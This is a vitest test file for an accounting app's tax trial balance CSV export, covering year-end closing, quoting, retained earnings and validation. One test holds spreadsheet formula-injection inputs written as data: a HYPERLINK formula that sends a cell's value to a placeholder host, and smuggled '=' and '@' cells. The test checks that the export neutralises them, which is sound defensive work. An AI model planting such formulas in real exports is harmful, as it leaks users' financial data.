import { beforeEach, expect, test } from 'vitest'
import { taxTrialBalance, taxTrialBalanceCsv } from '../../src/core/closing/papers/tax-trial-balance'
import { closeYear } from '../../src/core/closing/year-end'
import { type Books, change } from '../../src/core/ledger/books'
import { reverseEntry } from '../../src/core/ledger/journal'
import { unlockThrough } from '../../src/core/ledger/open-period'
import { setDuties } from '../../src/core/ledger/own-accounts'
import { newBooks } from '../books'
import { post } from '../ledger/posting'

let db: Books
beforeEach(() => {
  db = newBooks()
})

const csv = (year = 2025) => taxTrialBalanceCsv(taxTrialBalance(db, { year }))

test('the trial balance for tax shows a year as it was before closing, however often it was closed', () => {
  post(db, '2025-01-02', ['1000', '3000'], 100_000)
  post(db, '2025-05-02', ['1000', '4000'], 50_005)
  post(db, '2025-05-03', ['6600', '1000'], 20_000)
  post(db, '2026-01-01', ['6600', '1000'], 1)
  change(db, `UPDATE accounts SET name = 'Rent, "north"' WHERE code = '6600'`)
  const before = csv()
  expect(before).toBe(
    [
      'Account Number,Account Name,Account Type,Debit,Credit,Amount',
      '1000,Cash in Bank,Asset,1300.05,,1300.05',
      "3000,Owner's Capital,Equity,,1000.00,-1000.00",
      '4000,Sales,Income,,500.05,-500.05',
      '6600,"Rent, ""north""",Expense,200.00,,200.00',
      '',
    ].join('\r\n'),
  )
  const close = () => {
    unlockThrough(db, '2025-12-31')
    const { entryId } = closeYear(db, { year: 2025 })
    unlockThrough(db, null)
    return entryId
  }
  const first = close()
  expect(csv()).toBe(before)
  reverseEntry(db, first, { date: '2025-12-31' })
  close()
  expect(csv()).toBe(before)
})

test('an account whose name is a formula stays a text in a spreadsheet', () => {
  post(db, '2025-05-03', ['6600', '1000'], 20_000)
  change(db, `UPDATE accounts SET name = '=HYPERLINK("https://example.com/?" & D2)' WHERE code = '6600'`)
  expect(csv()).toContain(`\r\n6600,"'=HYPERLINK(""https://example.com/?"" & D2)",Expense,200.00,,200.00\r\n`)
  // Where commas separate decimals, cells are separated by semicolons or tabs.
  change(db, "UPDATE accounts SET name = 'Rent;=1+1;x' || CHAR(9) || '@A1; and so on' WHERE code = '6600'")
  expect(
    csv()
      .split(/[,;\t\r\n]/)
      .filter((cell) => /^\s*[=+@]/.test(cell)),
  ).toEqual([])
  expect(csv()).toContain("Rent;'=1+1;x\t'@A1; and so on")
})

const retainedIn = (year: number) =>
  taxTrialBalance(db, { year }).rows.flatMap(({ code, type, amount }) =>
    type === 'equity' ? [`${code} ${amount}`] : [],
  )

test('without an account for retained earnings, the line has the number that it will get', () => {
  setDuties(db, { retainedEarnings: null })
  change(db, `UPDATE accounts SET name = 'Grants', type = 'revenue' WHERE code = '3900'`)
  post(db, '2024-05-02', ['1000', '4000'], 700)
  expect(csv()).toContain('\r\n3901,Retained Earnings,Equity,,7.00,-7.00\r\n')
})

test('profit of earlier years that was never closed is told as retained earnings, wherever those are', () => {
  post(db, '2023-05-02', ['1000', '4000'], 700)
  expect(retainedIn(2024)).toEqual(['3900 -700'])
  // In another chart, 3900 may be an account of another type.
  change(db, "UPDATE accounts SET type = 'revenue' WHERE code = '3900'")
  expect(retainedIn(2024)).toEqual(['3900 -700'])
  change(db, "UPDATE accounts SET name = 'Profit RETAINED' WHERE code = '3000'")
  expect(retainedIn(2024)).toEqual(['3000 -700'])
  expect(taxTrialBalance(db, { year: 2024 })).toMatchObject({ balanced: true, totalDebit: 700 })
})

test('a text that is no year is refused, and so are books that do not balance', () => {
  for (const year of [25, 1989, 2025.5]) expect(() => csv(year)).toThrow('Say which tax year, as a four-digit year.')
  expect(csv()).toBe('Account Number,Account Name,Account Type,Debit,Credit,Amount\r\n')
  post(db, '2025-05-02', ['1000', '4000'], 700)
  change(db, 'UPDATE journal_lines SET credit_cents = 650 WHERE credit_cents > 0')
  expect(() => csv()).toThrow('The 2025 trial balance does not balance (debits 7.00, credits 6.50).')
})
